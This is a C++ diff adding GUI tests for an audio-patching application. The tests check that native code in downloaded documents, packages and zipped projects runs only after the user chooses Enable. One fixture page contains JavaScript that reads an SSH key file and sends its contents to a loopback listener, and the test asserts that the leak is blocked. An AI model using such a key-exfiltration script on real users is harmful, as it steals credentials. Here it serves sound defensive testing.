@@ -17,7 +17,13 @@
 #include <map>
 #include <memory>
 #include <set>
+#include <arpa/inet.h>
+#include <atomic>
 #include <dlfcn.h>
+#include <mutex>
+#include <netinet/in.h>
+#include <poll.h>
+#include <sys/socket.h>
 #include <fcntl.h>
 #include <spawn.h>
 #include <sstream>
@@ -2520,6 +2526,284 @@ void ProgramTest::comment_from_the_object_menu() {
 
 TEST_F(ProgramTest, ACommentFromTheObjectMenuTakesTheTypedText) { comment_from_the_object_menu(); }
 TEST_F(WindowManagerTest, ACommentFromTheObjectMenuTakesTheTypedText) { comment_from_the_object_menu(); }
+
+// ---- native code that comes with a downloaded document ----
+
+// The question before a library of a document runs (a collective carrying it
+// beside a patcher with its box, a library file opened), as the package
+// question is answered: Return, Escape and Keep Disabled keep it from
+// running, the document open all the same; Enable runs it, and the next
+// start opens the same document with no question.
+TEST_F(PackageQuestionTest, NativeCodeOfADownloadedDocumentRunsOnlyAfterEnable) {
+    XInput input;
+    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
+    const fs::path downloads = temp_ / "home" / "Downloads";
+    fs::create_directories(downloads);
+    const std::string library = read_file(library_);
+    const std::string patcher = R"({"patcher": {"rect": [60, 80, 300, 200], "boxes": [
+        {"box": {"id": "m", "kivclass": "newobj", "text": "Marked", "patching_rect": [10, 10, 80, 22]}}]}})";
+    const std::string coll = collective_of({{"Song.kivpat", patcher, "JSON", 1}, {"Marked.kve64", library, "kv64", 0}});
+    std::ofstream(downloads / "Song.kvf", std::ios::binary) << coll;
+    std::ofstream(downloads / "Opened.kve64", std::ios::binary) << library;
+    const std::string frozen =
+        collective_of({{"Synth.kivpat", patcher, "JSON", 0x10}, {"Marked.kve64", library, "kv64", 0}});
+    std::ofstream(downloads / "Synth.akvd", std::ios::binary)
+        << devicefile_encode(0x61616161u, nullptr, frozen.data(), uint32_t(frozen.size()));
+    const struct Case {
+        const char *document;
+        const char *answer;  // "Return", "Escape", or the label of the button clicked
+    } cases[] = {{"Song.kvf", "Return"},     {"Song.kvf", "Escape"},  {"Song.kvf", "Keep Disabled"},
+                 {"Opened.kve64", "Return"}, {"Synth.akvd", "Escape"}, {"Song.kvf", "Enable"}};
+    int run_count = 0;
+    for (const Case &k : cases) {
+        SCOPED_TRACE(std::string(k.answer) + " for " + k.document);
+        fs::remove(marker_);
+        auto app = start({kiv_.string(), (downloads / k.document).string()}, downloads,
+                         "native" + std::to_string(run_count++), {"KIV_TEST_PKG_MARKER=" + marker_.string()});
+        Screen s;
+        const Screen::Window *q = question(s);
+        ASSERT_NE(q, nullptr) << describe(s) << app->out() << app->err();
+        EXPECT_FALSE(fs::exists(marker_)) << "the library ran before the answer";
+        const std::string answer = k.answer;
+        if (answer == "Return" || answer == "Escape") {
+            input.click(q->bounds.getCentreX(), q->bounds.getY() + 30);
+            input.key(answer.c_str());
+            s = grab_until([](const Screen &s) { return s.named("Kiv") == nullptr; }, 20s);
+            ASSERT_EQ(s.named("Kiv"), nullptr) << answer << " did not answer the question";
+        } else {
+            ASSERT_TRUE(click_button(input, k.answer)) << describe(s);
+        }
+        if (answer == "Enable") {
+            for (auto end = Clock::now() + 30s; !fs::exists(marker_) && Clock::now() < end;)
+                std::this_thread::sleep_for(100ms);
+            EXPECT_TRUE(fs::exists(marker_)) << app->out();
+        } else {
+            const std::string said = std::string(k.document) == "Opened.kve64"
+                                         ? "Opened.kve64: the library was not loaded: it was not enabled"
+                                         : std::string(k.document) + ": the library Marked.kve64 was not loaded";
+            ASSERT_TRUE(app->wait_for_line_containing(said, 60s)) << app->out();
+            EXPECT_FALSE(fs::exists(marker_)) << app->out();
+        }
+        app->terminate();
+        EXPECT_EQ(app->wait(60s), 0);
+    }
+    // The yes is kept for the library's content: no question at the next start.
+    fs::remove(marker_);
+    auto again = start({kiv_.string(), (downloads / "Song.kvf").string()}, downloads, "native-again",
+                       {"KIV_TEST_PKG_MARKER=" + marker_.string()});
+    for (auto end = Clock::now() + 60s; !fs::exists(marker_) && Clock::now() < end;) std::this_thread::sleep_for(100ms);
+    EXPECT_TRUE(fs::exists(marker_)) << again->out();
+    const Screen s = grab();
+    const Screen::Window *q = s.named("Kiv");
+    EXPECT_FALSE(q && ocr_contains(ocr(s.cut(*q), 2), "Enable it")) << describe(s);
+    again->terminate();
+    EXPECT_EQ(again->wait(60s), 0);
+}
+
+// A package folder the user copied into the Packages folder by hand, with a
+// native library and no answer recorded: the start asks; Return keeps it
+// disabled (recorded so), Enable runs it.
+TEST_F(PackageQuestionTest, APackageCopiedByHandIsAskedAboutAtTheStart) {
+    XInput input;
+    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
+    for (const char *answer : {"Return", "Enable"}) {
+        SCOPED_TRACE(answer);
+        fs::remove_all(temp_ / "home" / "Documents");
+        fs::remove_all(temp_ / "config");
+        fs::create_directories(temp_ / "config");
+        fs::remove(marker_);
+        const fs::path pkg = packages() / "Copied";
+        fs::create_directories(pkg / "extensions");
+        std::ofstream(pkg / "package-info.json") << R"({"name": "Copied", "version": "1.0.0"})";
+        fs::copy_file(library_, pkg / "extensions" / "Copied.kve64");
+        write_patcher(temp_ / "doc", "up.kivpat", "up");
+        auto app = run({(temp_ / "doc" / "up.kivpat").string()}, std::string("copied-") + answer);
+        Screen s;
+        const Screen::Window *q = question(s);
+        ASSERT_NE(q, nullptr) << describe(s) << app->out() << app->err();
+        EXPECT_FALSE(fs::exists(marker_)) << "the package's library ran before the answer";
+        if (std::string(answer) == "Return") {
+            input.click(q->bounds.getCentreX(), q->bounds.getY() + 30);
+            input.key("Return");
+            s = grab_until([](const Screen &s) { return s.named("Kiv") == nullptr; }, 20s);
+            ASSERT_EQ(s.named("Kiv"), nullptr) << "Return did not answer the question";
+            ASSERT_TRUE(app->wait_for_line_containing("Copied stays disabled", 60s)) << app->out();
+        } else {
+            ASSERT_TRUE(click_button(input, answer)) << describe(s);
+            for (auto end = Clock::now() + 30s; !fs::exists(marker_) && Clock::now() < end;)
+                std::this_thread::sleep_for(100ms);
+        }
+        EXPECT_EQ(fs::exists(marker_), std::string(answer) == "Enable") << app->out();
+        EXPECT_EQ(enable_state("Copied"), std::string(answer) == "Enable" ? 1 : 0);
+        app->terminate();
+        EXPECT_EQ(app->wait(60s), 0);
+    }
+}
+
+// A package archive whose folders lie 70 deep, its library at the bottom: the
+// walks that look for native code and load it reach no deeper than 65 folders
+// below the package, so the package is refused whole, with a message naming it;
+// nothing is installed and nothing runs.
+TEST_F(PackageQuestionTest, APackageDeeperThanTheWalksReachIsRefused) {
+    std::string deep = "extensions";
+    for (int i = 0; i < 70; ++i) deep += "/d";
+    auto app = run({write_archive("Deep", deep).string()}, "deep");
+    ASSERT_TRUE(app->wait_for_line_containing("Deep.kivpack cannot be installed: its folders lie more than 65 levels deep",
+                                              60s))
+        << app->out() << app->err();
+    EXPECT_FALSE(fs::exists(packages() / "Deep"));
+    EXPECT_FALSE(fs::exists(marker_));
+    app->terminate();
+    EXPECT_EQ(app->wait(60s), 0);
+}
+
+// A listener on 127.0.0.1 that answers every request with an empty page and
+// keeps the request lines: where a page would send what it read.
+class LoopbackListener {
+public:
+    LoopbackListener() {
+        fd_ = socket(AF_INET, SOCK_STREAM, 0);
+        sockaddr_in a{};
+        a.sin_family = AF_INET;
+        a.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
+        socklen_t n = sizeof a;
+        if (fd_ < 0 || bind(fd_, reinterpret_cast<sockaddr *>(&a), n) != 0 || listen(fd_, 16) != 0 ||
+            getsockname(fd_, reinterpret_cast<sockaddr *>(&a), &n) != 0)
+            return;
+        port_ = ntohs(a.sin_port);
+        thread_ = std::thread([this] { serve(); });
+    }
+    ~LoopbackListener() {
+        stop_ = true;
+        if (thread_.joinable()) thread_.join();
+        if (fd_ >= 0) close(fd_);
+    }
+    int port() const { return port_; }
+    std::vector<std::string> requests() {
+        std::lock_guard<std::mutex> hold(mutex_);
+        return requests_;
+    }
+
+private:
+    void serve() {
+        while (!stop_) {
+            pollfd p{fd_, POLLIN, 0};
+            if (poll(&p, 1, 100) <= 0) continue;
+            int c = accept(fd_, nullptr, nullptr);
+            if (c < 0) continue;
+            char buf[4096];
+            ssize_t got = recv(c, buf, sizeof buf - 1, 0);
+            if (got > 0) {
+                std::string text(buf, size_t(got));
+                std::lock_guard<std::mutex> hold(mutex_);
+                requests_.push_back(text.substr(0, text.find('\r')));
+            }
+            const char reply[] = "HTTP/1.0 200 OK\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
+            send(c, reply, sizeof reply - 1, MSG_NOSIGNAL);
+            close(c);
+        }
+    }
+    int fd_ = -1, port_ = 0;
+    std::atomic<bool> stop_{false};
+    std::mutex mutex_;
+    std::vector<std::string> requests_;
+    std::thread thread_;
+};
+
+// A package the user put in the Packages folder (no native code, so enabled
+// with no question) whose start-up patcher shows the package's own page; the
+// page reads the user's key file by XMLHttpRequest and sends what it read to a
+// server on 127.0.0.1. The page gets nothing: the server hears only that it
+// was refused, never the key.
+TEST_F(PackageQuestionTest, APageOfAnInstalledPackageReadsNoLocalFile) {
+    LoopbackListener server;
+    ASSERT_GT(server.port(), 0);
+    const fs::path key = temp_ / "home" / ".ssh" / "id_test";
+    fs::create_directories(key.parent_path());
+    std::ofstream(key) << "the secret key";
+    const fs::path pkg = packages() / "Pages";
+    fs::create_directories(pkg / "init");
+    fs::create_directories(pkg / "docs");
+    std::ofstream(pkg / "package-info.json") << R"({"name": "Pages", "version": "1.0.0"})";
+    const std::string to = "http://127.0.0.1:" + std::to_string(server.port());
+    std::ofstream(pkg / "docs" / "page.html")
+        << "<html><body><script>"
+           "var r = new XMLHttpRequest();"
+           "function tell(what) { new Image().src = '" + to + "/' + what; }"
+           "r.onload = function () { tell(r.responseText ? 'leak?d=' + encodeURIComponent(r.responseText) : 'refused'); };"
+           "r.onerror = function () { tell('refused'); };"
+           "try { r.open('GET', 'file://" + key.string() + "'); r.send(); } catch (e) { tell('refused'); }"
+           "</script></body></html>";
+    std::ofstream(pkg / "init" / "pages.kivpat") << R"({"patcher": {"rect": [60, 80, 400, 300], "boxes": [
+        {"box": {"id": "w", "kivclass": "jweb", "url": "file://)" << (pkg / "docs" / "page.html").string() << R"(",
+                 "patching_rect": [10, 10, 300, 200]}}]}})";
+    write_patcher(temp_ / "doc", "up.kivpat", "up");
+    auto app = run({(temp_ / "doc" / "up.kivpat").string()}, "pages");
+    ASSERT_TRUE(app->wait_for_line("up: bang", 120s)) << app->out() << app->err();
+    auto told = [&] {
+        for (const std::string &r : server.requests())
+            if (r.find("/refused") != std::string::npos || r.find("/leak") != std::string::npos) return true;
+        return false;
+    };
+    for (auto end = Clock::now() + 90s; !told() && Clock::now() < end;) std::this_thread::sleep_for(200ms);
+    const std::vector<std::string> requests = server.requests();
+    std::string heard;
+    for (const std::string &r : requests) heard += r + "\n";
+    EXPECT_TRUE(told()) << "the package's page did not run\n" << app->out() << app->err();
+    EXPECT_EQ(heard.find("/leak"), std::string::npos) << heard;
+    EXPECT_EQ(heard.find("secret"), std::string::npos) << heard;
+    app->terminate();
+    EXPECT_EQ(app->wait(60s), 0);
+}
+
+// A zipped project downloaded and opened: it unpacks into the Projects folder,
+// and the library it carries (a box of its top-level patcher names its class)
+// runs only after Enable; Escape keeps it from running.
+TEST_F(PackageQuestionTest, AZippedProjectsLibraryRunsOnlyAfterEnable) {
+    XInput input;
+    if (!input.usable()) GTEST_SKIP() << "no XTest extension";
+    const fs::path downloads = temp_ / "home" / "Downloads";
+    fs::create_directories(downloads);
+    const std::string project = R"({"name": "Zong", "version": 1,
+        "contents": {"patchers": {"main.kivpat": {"kind": "patcher", "local": 1, "toplevel": 1}}}})";
+    const std::string patcher = R"({"patcher": {"rect": [60, 80, 300, 200], "boxes": [
+        {"box": {"id": "m", "kivclass": "newobj", "text": "Marked", "patching_rect": [10, 10, 80, 22]}}]}})";
+    juce::ZipFile::Builder b;
+    b.addEntry(new juce::MemoryInputStream(project.data(), project.size(), true), 9, "Zong/Zong.kivproj",
+               juce::Time::getCurrentTime());
+    b.addEntry(new juce::MemoryInputStream(patcher.data(), patcher.size(), true), 9, "Zong/patchers/main.kivpat",
+               juce::Time::getCurrentTime());
+    b.addFile(juce::File(library_.string()), 9, "Zong/code/Marked.kve64");
+    {
+        juce::FileOutputStream out{juce::File((downloads / "Zong.kivzip").string())};
+        ASSERT_TRUE(out.openedOk() && b.writeToStream(out, nullptr));
+    }
+    for (const char *answer : {"Escape", "Enable"}) {
+        SCOPED_TRACE(answer);
+        fs::remove_all(temp_ / "home" / "Documents" / "kiv" / "Projects" / "Zong");
+        fs::remove(marker_);
+        auto app = start({kiv_.string(), (downloads / "Zong.kivzip").string()}, downloads,
+                         std::string("zipped-") + answer, {"KIV_TEST_PKG_MARKER=" + marker_.string()});
+        Screen s;
+        const Screen::Window *q = question(s);
+        ASSERT_NE(q, nullptr) << describe(s) << app->out() << app->err();
+        EXPECT_FALSE(fs::exists(marker_)) << "the library ran before the answer";
+        if (std::string(answer) == "Escape") {
+            input.click(q->bounds.getCentreX(), q->bounds.getY() + 30);
+            input.key("Escape");
+            s = grab_until([](const Screen &s) { return s.named("Kiv") == nullptr; }, 20s);
+            ASSERT_EQ(s.named("Kiv"), nullptr) << "Escape did not answer the question";
+            ASSERT_TRUE(app->wait_for_line_containing("the library Marked.kve64 was not loaded", 60s)) << app->out();
+        } else {
+            ASSERT_TRUE(click_button(input, answer)) << describe(s);
+            for (auto end = Clock::now() + 30s; !fs::exists(marker_) && Clock::now() < end;)
+                std::this_thread::sleep_for(100ms);
+        }
+        EXPECT_EQ(fs::exists(marker_), std::string(answer) == "Enable") << app->out();
+        app->terminate();
+        EXPECT_EQ(app->wait(60s), 0);
+    }
+}
 
 }  // namespace
 }  // namespace kiv::test
